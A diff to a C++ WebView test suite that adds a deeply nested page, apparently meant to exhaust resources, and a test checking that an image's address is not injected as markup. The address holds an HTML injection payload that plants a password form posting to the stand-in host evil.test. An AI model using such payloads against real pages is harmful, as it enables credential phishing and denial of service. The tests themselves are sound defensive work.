@@ -123,7 +123,11 @@ TEST_F(WebViewTest, FailuresCarryThePlatformCodes) {
     bool asked;            // whether the delegate was asked first
   };
   server.on("GET", "/custom", redirect(302, "ftp://files.example/x"));
+  std::string deep;  // 100 KB that would hold the window for seconds and take gigabytes
+  for (int i = 0; i < 20000; ++i) deep += "<div>";
+  html("/deep", deep + "x");
   std::vector<Case> cases = {
+      {server.url("/deep"), "fail NSURLErrorDomain -1015", true},
       {"http:///nohost", "fail NSURLErrorDomain -1000", false},
       {"no address at all", "fail NSURLErrorDomain -1000", false},
       {"http://nowhere.invalid/", "fail NSURLErrorDomain -1003", true},
@@ -306,4 +310,24 @@ TEST_F(WebViewTest, ADelegateMayDropTheViewOrLoadAgainFromItsCallbacks) {
   EXPECT_EQ(reloader.events, (Events{"should " + server.url("/first") + " 5", "should " + server.url("/second") + " 5",
                                      "start", "finish"}));
   web->setDelegate(nullptr);
+}
+
+// The page made for an image shows the image at its address; the address never becomes
+// markup of the page.
+TEST_F(WebViewTest, AnImagesAddressStaysAnAttributeOfItsPage) {
+  Reply png;
+  png.body = encodePNG(Image::filled(4, 4, {200, 30, 30, 255}));
+  png.header("Content-Type", "image/png");
+  server.on("GET", "/pic.png", png);
+  const std::string address =
+      server.url("/pic.png?a=\"><form/action=http://evil.test/x><input/type=password/name=p></form>");
+  web->loadUrl(address);
+  ASSERT_TRUE(waitForEnd());
+  ASSERT_EQ(delegate.events.back(), "finish");
+  ASSERT_NE(web->document(), nullptr);
+  EXPECT_TRUE(web->document()->elementsByTag("form").empty());
+  EXPECT_TRUE(web->document()->elementsByTag("input").empty());
+  auto images = web->document()->elementsByTag("img");
+  ASSERT_EQ(images.size(), 1u);
+  EXPECT_EQ(images[0]->attribute("src"), address);
 }
